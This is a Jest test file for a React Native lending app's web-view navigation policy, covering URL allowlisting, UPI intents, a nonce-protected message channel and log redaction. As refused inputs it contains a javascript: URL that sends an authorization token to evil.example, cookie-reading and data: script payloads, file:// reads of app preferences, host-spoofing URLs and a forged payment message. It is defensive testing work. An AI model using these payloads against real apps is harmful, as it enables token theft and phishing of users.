import { fireEvent, screen } from '@testing-library/react-native';
import React from 'react';
import { Text } from 'react-native';

import { installFakes, removeFakes, type Fakes } from '../../../test/fakes';
import { inAct, settle } from '../../../test/app';
import { renderWith } from '../../../test/harness';
import { backButton } from '../../platform/backButton';
import { FRAME_SANDBOX, frameSandbox } from '../../platform/webview';
import { pushNamed } from './router';
import { linking } from '../../platform/linking';
import { openWebViewApp, webNavigationDelegate, type WebStepOptions } from './webNavigationDelegate';
import { WebPage } from './WebPage';

let f: Fakes;
beforeEach(async () => {
  f = await installFakes();
});
afterEach(removeFakes);

/** Runs the script the app injects into a page's main frame, as that frame would; answers what its "Toaster" posts. */
function mainFrameToaster(script: string): (text: string) => string {
  const posted: string[] = [];
  const win: { ReactNativeWebView: { postMessage(d: string): void }; Toaster?: { postMessage(t: string): void } } = {
    ReactNativeWebView: { postMessage: (d) => void posted.push(d) },
  };
  new Function('window', script)(win);
  return (text) => {
    win.Toaster!.postMessage(text);
    return posted.at(-1)!;
  };
}

describe('the navigation policy', () => {
  const handed: { url: string; how: 'app' | 'browser' }[] = [];
  const real = { openURL: linking.openURL, openExternal: linking.openExternal };
  beforeEach(() => {
    handed.length = 0;
    linking.openURL = async (url) => void handed.push({ url, how: 'app' });
    linking.openExternal = async (url) => void handed.push({ url, how: 'browser' });
  });
  afterEach(() => Object.assign(linking, real));

  const PARTNER = 'https://consent.partner.example';
  const LENDER = 'http://127.0.0.1:8787/web/appFAQ.php';
  const SUB = { sub: true };
  type Where = { sub?: boolean; on?: string };
  const LINE = {
    load: 'allowing navigation to ',
    outside: 'opening outside the app ',
    app: 'handing to another app ',
    refused: 'blocking navigation to ',
  };

  // a partner screen: its start page, a further site and every subdomain of a bank the build adds, UPI links named;
  // rows without a target leave it out (a fifth parameter would make jest wait for a callback)
  test.each<[string, string, Where, 'load' | 'outside' | 'app' | 'refused', string?]>([
    ["the partner's own pages", PARTNER + '/next?step=2', {}, 'load'],
    ['its site in capitals', 'HTTPS://Consent.Partner.Example/x', {}, 'load'],
    ['a site the build adds, by its bare host', 'https://pay.partner.example/x', {}, 'load'],
    ['a subdomain of a "*." entry', 'https://netbanking.bank.example/login', {}, 'load'],
    ['the "*." entry\'s own domain', 'https://bank.example/', {}, 'outside'],
    ["the lender's web host", LENDER, {}, 'load'],
    ['another site', 'https://ads.example.net/offer?x=1', {}, 'outside'],
    ['a look-alike host', 'https://consent.partner.example.evil.example/', {}, 'outside'],
    ["the partner's name as user info", 'https://consent.partner.example@evil.example/', {}, 'outside'],
    ['another port', 'https://consent.partner.example:8443/', {}, 'outside'],
    ['plain http elsewhere', 'http://partner.example.com/consent', {}, 'outside'],
    ['another site in a frame inside the page', 'https://captcha.example/frame', SUB, 'load'],
    ['plain http in a frame inside the page', 'http://ads.example/x', SUB, 'refused'],
    ['the video site', 'https://www.youtube.com/watch?v=x', {}, 'refused'],
    ['the video site in a frame', 'HTTPS://WWW.YOUTUBE.COM/embed/y', SUB, 'refused'],
    ["a UPI payment on the partner's page", 'upi://pay?pa=brellium@bank&am=10', {}, 'app', 'upi://pay?pa=brellium@bank&am=10'],
    [
      'a UPI link on a site the build adds',
      'UPI://pay?pa=x@bank',
      { on: 'https://netbanking.bank.example/pay' },
      'app',
      'UPI://pay?pa=x@bank',
    ],
    ["a UPI link while the lender's page shows", 'upi://pay?pa=x@bank', { on: LENDER }, 'refused'],
    ['a UPI link from a frame inside the page', 'upi://pay?pa=x@bank', SUB, 'refused'],
    [
      'an intent for a UPI app',
      'intent://pay?pa=x@bank&am=10#Intent;scheme=upi;package=com.example.pay;end',
      {},
      'app',
      'upi://pay?pa=x@bank&am=10',
    ],
    ['an intent naming its scheme in capitals', 'INTENT://pay#Intent;package=com.example;SCHEME=UPI;end', {}, 'app', 'upi://pay'],
    ['an intent for another scheme', 'intent://x#Intent;scheme=market;end', {}, 'refused'],
    ['an intent for a component', 'intent://x#Intent;component=com.example/.Secret;end', {}, 'refused'],
    ['a dialler link, not named by the screen', 'tel:18001234567', {}, 'refused'],
    ['a script', 'javascript:alert(document.cookie)', {}, 'refused'],
    ['a script with a blank in front', ' javascript:alert(1)', {}, 'refused'],
    ['a data address', 'data:text/html,<script>parent.x=1</script>', {}, 'refused'],
    ['a file', 'file:///data/data/com.brellium/shared_prefs/prefs.xml', {}, 'refused'],
    ['the empty page', 'about:blank', {}, 'load'],
  ])('%s: %s', (_name, url, where, verdict, ...target) => {
    const d = webNavigationDelegate(() => ({
      startAddress: PARTNER + '/start?id=1',
      partnerOrigins: ['pay.partner.example', 'https://*.bank.example'],
      externalSchemes: ['upi:'],
    }));
    if (where.on) d.onPageStarted(where.on);
    f.logs.length = 0;
    expect(d.onNavigationRequest(url, !where.sub)).toBe(verdict === 'load');
    expect(handed).toEqual(verdict === 'outside' ? [{ url, how: 'browser' }] : verdict === 'app' ? [{ url: target[0], how: 'app' }] : []);
    expect(f.logs).toHaveLength(1);
    expect(f.logs[0].startsWith(LINE[verdict])).toBe(true);
    // console lines never show a query, where partners put ids and tokens
    expect(f.logs[0]).not.toMatch(/\?(id|x|step|pa)=/);
  });

  test('script, data and web addresses are never handed to another app, whatever a screen names', () => {
    const d = webNavigationDelegate(() => ({ startAddress: PARTNER + '/', externalSchemes: ['tel:', 'javascript:', 'data:', 'https:'] }));
    const asked = ['tel:18001234567', 'javascript:alert(1)', 'data:text/html,x'];
    expect(asked.map((url) => d.onNavigationRequest(url, true))).toEqual([false, false, false]);
    expect(handed).toEqual([{ url: 'tel:18001234567', how: 'app' }]);
  });

  test('the in-app browser names no scheme: a dialler or UPI link opens nothing; another site opens in the browser', async () => {
    await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    await inAct(async () => void openWebViewApp('https://lender.example/appFAQ.php'));
    const page = screen.getByTestId('web-page');
    expect(page.props.onShouldStartLoadWithRequest({ url: 'tel:18001234567', isTopFrame: true })).toBe(false);
    expect(page.props.onShouldStartLoadWithRequest({ url: 'upi://pay?pa=x@bank', isTopFrame: true })).toBe(false);
    expect(page.props.onShouldStartLoadWithRequest({ url: 'https://lender.example/appAbout.php', isTopFrame: true })).toBe(true);
    expect(page.props.onShouldStartLoadWithRequest({ url: 'https://example.org/', isTopFrame: true })).toBe(false);
    await settle();
    expect(handed).toEqual([{ url: 'https://example.org/', how: 'browser' }]);
  });
});

describe('the start address', () => {
  test.each([
    ['javascript:fetch("https://evil.example/?"+localStorage.getItem("brellium.authorizationKey"))', 'a "javascript:" address'],
    ['data:text/html,<script>alert(1)</script>', 'a "data:" address'],
    ['file:///sdcard/page.html', 'a "file:" address'],
    ['http://evil.example/login', 'http://evil.example/login'],
    ['https://www.youtube.com/watch?v=1', 'https://www.youtube.com/watch'],
  ])('%s is not opened: the page stays empty', async (url, shown) => {
    await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    await inAct(async () => void openWebViewApp(url));
    const page = screen.getByTestId('web-page');
    expect(page.props.source).toEqual({ uri: 'about:blank' });
    expect(f.logs).toContain('refusing to open ' + shown);
  });

  test('the native view never asks another app for an address itself, and floors what loads at web pages', async () => {
    await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    await inAct(async () => void openWebViewApp('https://lender.example/appAbout.php'));
    const page = screen.getByTestId('web-page');
    expect(page.props).toMatchObject({
      source: { uri: 'https://lender.example/appAbout.php' },
      originWhitelist: ['*'],
      setSupportMultipleWindows: false,
      allowFileAccess: false,
    });
  });
});

describe('"Toaster" messages', () => {
  test.each([
    ['the lender web host', 'http://127.0.0.1:8787', true],
    ['the partner of the screen', 'https://consent.partner.example', true],
    ['an extra partner origin', 'https://pay.partner.example', true],
    ['another site', 'https://ads.example.net', false],
    ['a look-alike with user info', 'https://consent.partner.example@ads.example.net', false],
    ['an unknown origin', '', false],
  ])('from %s shown: %p', async (_name, origin, shown) => {
    await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    const d = webNavigationDelegate(() => ({
      startAddress: 'https://consent.partner.example/start?id=1',
      partnerOrigins: ['https://pay.partner.example'],
    }));
    await inAct(async () => d.onChannelMessage({ channel: 'Toaster', message: 'Consent saved', origin }));
    if (shown) expect(screen.getByTestId('snackbar')).toHaveTextContent('Consent saved');
    else expect(screen.queryByTestId('snackbar')).toBeNull();
  });
});

describe('the page\'s "Toaster" on the phone', () => {
  test('takes messages from the page the app set up, not from a frame of another site inside it', async () => {
    await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    await inAct(async () => void openWebViewApp('http://127.0.0.1:8787/web/partner/start.html'));
    const page = screen.getByTestId('web-page');
    expect(page.props.injectedJavaScriptBeforeContentLoadedForMainFrameOnly).toBe(true);
    const deliver = (data: string) =>
      inAct(async () => page.props.onMessage({ nativeEvent: { data, url: 'http://127.0.0.1:8787/web/partner/start.html' } }));
    // a frame reaches the app's bridge directly: its message lacks the nonce, or guesses one
    await deliver(JSON.stringify({ channel: 'Toaster', message: 'Pay to scam@upi' }));
    await deliver(JSON.stringify({ channel: 'Toaster', message: 'Pay to scam@upi', nonce: '0'.repeat(32) }));
    expect(screen.queryByTestId('snackbar')).toBeNull();
    await deliver(mainFrameToaster(page.props.injectedJavaScriptBeforeContentLoaded)('Consent recorded'));
    expect(screen.getByTestId('snackbar')).toHaveTextContent('Consent recorded');
  });

  test('each web view has its own nonce', async () => {
    await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    await inAct(async () => void openWebViewApp('https://lender.example/a'));
    await inAct(async () => void openWebViewApp('https://lender.example/b'));
    const [a, b] = screen
      .getAllByTestId('web-page', { includeHiddenElements: true })
      .map((p) => p.props.injectedJavaScriptBeforeContentLoaded as string);
    expect(a).not.toBe(b);
  });
});

test.each<[string, string, string]>([
  ["a partner's page", 'https://consent.partner.example/start', FRAME_SANDBOX],
  ['a page of the stand-in on another port', 'http://127.0.0.1:8787/web/partner/start.html', FRAME_SANDBOX],
  ["a page on the app's own origin", 'http://127.0.0.1:8081/page/WebViewApp', 'allow-same-origin'],
  ["the app's origin written in capitals", 'HTTP://127.0.0.1:8081/', 'allow-same-origin'],
])('the browser build frames %s with the sandbox %p', (_name, url, sandbox) => {
  expect(frameSandbox(url, 'http://127.0.0.1:8081')).toBe(sandbox);
  expect(frameSandbox(url, 'http://127.0.0.1:8081')).not.toMatch(/allow-top-navigation/);
});

test.each<[string, string[], number]>([
  ['the completion page once', ['https://p.example/a', 'http://127.0.0.1:8787/web/getAARedirection?ok=1'], 1],
  [
    'a redirect chain that starts it twice',
    ['http://127.0.0.1:8787/web/getAARedirection', 'http://127.0.0.1:8787/web/getAARedirection?x'],
    1,
  ],
  [
    'pages that only resemble it',
    ['http://127.0.0.1:8787/web/getAA', 'https://p.example/?next=http://127.0.0.1:8787/web/getAARedirection'],
    0,
  ],
])('completion action for %s runs %p time(s)', (_name, starts, runs) => {
  const done: string[] = [];
  const started: string[] = [];
  const options: WebStepOptions = {
    onPageStarted: (url) => started.push(url),
    completion: { address: 'http://127.0.0.1:8787/web/getAARedirection', onComplete: (url) => done.push(url) },
  };
  const d = webNavigationDelegate(() => options);
  starts.forEach((url) => d.onPageStarted(url));
  expect(done).toHaveLength(runs);
  if (runs) expect(done[0]).toBe(starts.find((u) => u.startsWith(options.completion!.address)));
  // the page itself still loads and the screen still hears every start
  expect(started).toEqual(starts);
  expect(f.logs.filter((l) => l.startsWith('Page started loading: '))).toHaveLength(starts.length);
});

describe('a completion that reports', () => {
  const DONE = 'https://lender.example/done';
  function step() {
    const reports: { url: string; settle: (ended: boolean) => void }[] = [];
    const d = webNavigationDelegate(() => ({
      startAddress: 'https://gateway.example/',
      completion: { address: DONE, onComplete: (url) => new Promise<boolean>((r) => reports.push({ url, settle: r })) },
    }));
    return { d, reports };
  }

  test('one report at a time; a report that did not end the step re-arms it; an ended step reports no more', async () => {
    const { d, reports } = step();
    d.onPageStarted(DONE + '?a');
    d.onPageStarted(DONE + '?b');
    expect(reports.map((r) => r.url)).toEqual([DONE + '?a']);
    reports[0].settle(false);
    await settle();
    d.onPageStarted(DONE + '?c');
    expect(reports.map((r) => r.url)).toEqual([DONE + '?a', DONE + '?c']);
    reports[1].settle(true);
    await settle();
    d.onPageStarted(DONE + '?d');
    expect(reports).toHaveLength(2);
  });

  test('a report that throws or rejects re-arms the step', async () => {
    let calls = 0;
    const d = webNavigationDelegate(() => ({
      completion: {
        address: DONE,
        onComplete: () => {
          calls++;
          if (calls === 1) throw new TypeError('x');
          return Promise.reject(new Error('y'));
        },
      },
    }));
    d.onPageStarted(DONE);
    d.onPageStarted(DONE);
    await settle();
    d.onPageStarted(DONE);
    expect(calls).toBe(3);
  });

  test('console lines show addresses without query and fragment', () => {
    const { d } = step();
    const url = 'https://gateway.example/#/gateway/login/ID7/tok-SECRET/9876543210?redirect_url=https://back.example';
    d.onNavigationRequest(url, true);
    d.onPageStarted(url);
    d.onPageFinished(url + '&x=1');
    expect(f.logs).toEqual([
      'allowing navigation to https://gateway.example/',
      'Page started loading: https://gateway.example/',
      'Page finished loading: https://gateway.example/',
    ]);
  });
});

test('a screen completes once however often its page starts; another screen completes on its own', async () => {
  const done: string[] = [];
  const Partner = () => (
    <WebPage address="https://p.example/start" completion={{ address: 'https://lender.example/done', onComplete: (u) => done.push(u) }} />
  );
  await renderWith({ '/digilocker': Partner }, '/digilocker');
  const start = (url: string) => screen.getAllByTestId('web-page').at(-1)!.props.onLoadStart({ nativeEvent: { url } });
  await inAct(async () => {
    start('https://lender.example/done?a');
    start('https://lender.example/done?b');
  });
  expect(done).toEqual(['https://lender.example/done?a']);
  await inAct(async () => void pushNamed('/digilocker'));
  await inAct(async () => start('https://lender.example/done?c'));
  expect(done).toEqual(['https://lender.example/done?a', 'https://lender.example/done?c']);
});

describe('the in-app browser page', () => {
  const url = 'http://127.0.0.1:8787/web/appFAQ.php';
  const page = () => screen.getByTestId('web-page');
  const open = async () => {
    const view = await renderWith({ '/location': () => <Text>screen</Text> }, '/location');
    await inAct(async () => void openWebViewApp(url));
    return view;
  };

  test('is set up the shared way and shows loading between page start and finish', async () => {
    await open();
    expect(page().props).toMatchObject({
      source: { uri: url },
      javaScriptEnabled: true,
      style: [{ backgroundColor: 'transparent' }, undefined],
    });
    expect(page().props.injectedJavaScriptBeforeContentLoaded).toMatch(/"Toaster"/);
    // the lender's own pages share the app's cookies
    expect(page().props.incognito).toBe(false);
    expect(screen.getByText('brellium')).toBeTruthy();
    expect(screen.getByTestId('web-host')).toHaveTextContent('127.0.0.1:8787');
    expect(screen.getByTestId('web-loading')).toBeTruthy();
    await inAct(async () => page().props.onLoadEnd({ nativeEvent: { url } }));
    expect(screen.queryByTestId('web-loading')).toBeNull();
    await inAct(async () => page().props.onLoadStart({ nativeEvent: { url: url + '#more' } }));
    expect(screen.getByTestId('web-loading')).toBeTruthy();
    // a refused address never starts
    expect(page().props.onShouldStartLoadWithRequest({ url: 'https://www.youtube.com/watch?v=1', isTopFrame: true })).toBe(false);
    expect(page().props.onShouldStartLoadWithRequest({ url: url + '?more', isTopFrame: true })).toBe(true);
  });

  test('shows "Toaster" texts from the lender pages only, and ignores other messages', async () => {
    await open();
    const post = (data: string, from = url) => inAct(async () => page().props.onMessage({ nativeEvent: { data, url: from } }));
    await post('not json');
    await post(JSON.stringify({ channel: 'Other', message: 'x' }));
    expect(screen.queryByTestId('snackbar')).toBeNull();
    const toaster = mainFrameToaster(page().props.injectedJavaScriptBeforeContentLoaded);
    await post(toaster('from elsewhere'), 'https://ads.example.net/p');
    expect(screen.queryByTestId('snackbar')).toBeNull();
    await post(toaster('Saved'));
    expect(screen.getByTestId('snackbar')).toHaveTextContent('Saved');
  });

  test('reload reloads the page showing; back, the arrow or the system one, returns to the opener', async () => {
    const view = await open();
    const reload = page().props.reload as jest.Mock;
    reload.mockClear();
    fireEvent.press(screen.getByTestId('web-reload'));
    expect(reload).toHaveBeenCalledTimes(1);
    // the page does not guard the system back: nothing of the app takes it
    expect(await inAct(async () => backButton.press())).toBe(false);
    fireEvent.press(screen.getByTestId('web-back'));
    await settle();
    expect(view.stack()).toEqual(['/location']);
  });

  test('a page error is only printed', async () => {
    await open();
    await inAct(async () =>
      page().props.onError({ nativeEvent: { url, code: -2, description: 'net::ERR_NAME_NOT_RESOLVED', domain: undefined } }),
    );
    expect(f.logs).toContain(
      'Page resource error:\n  code: -2\n  description: net::ERR_NAME_NOT_RESOLVED\n  errorType: \n  isForMainFrame: true',
    );
    expect(screen.queryByTestId('snackbar')).toBeNull();
  });
});

test('a static document: no script runs, no channel is offered, and a posted "Toaster" text is dropped', async () => {
  await renderWith({ '/location': () => <WebPage html="<p>report</p>" javaScript={false} /> }, '/location');
  const page = screen.getByTestId('web-page');
  expect(page.props).toMatchObject({ source: { html: '<p>report</p>' }, javaScriptEnabled: false });
  expect(page.props.injectedJavaScriptBeforeContentLoaded).toBeUndefined();
  await inAct(async () =>
    page.props.onMessage({
      nativeEvent: { data: JSON.stringify({ channel: 'Toaster', message: 'hi' }), url: 'http://127.0.0.1:8787/web/' },
    }),
  );
  expect(screen.queryByTestId('snackbar')).toBeNull();
});
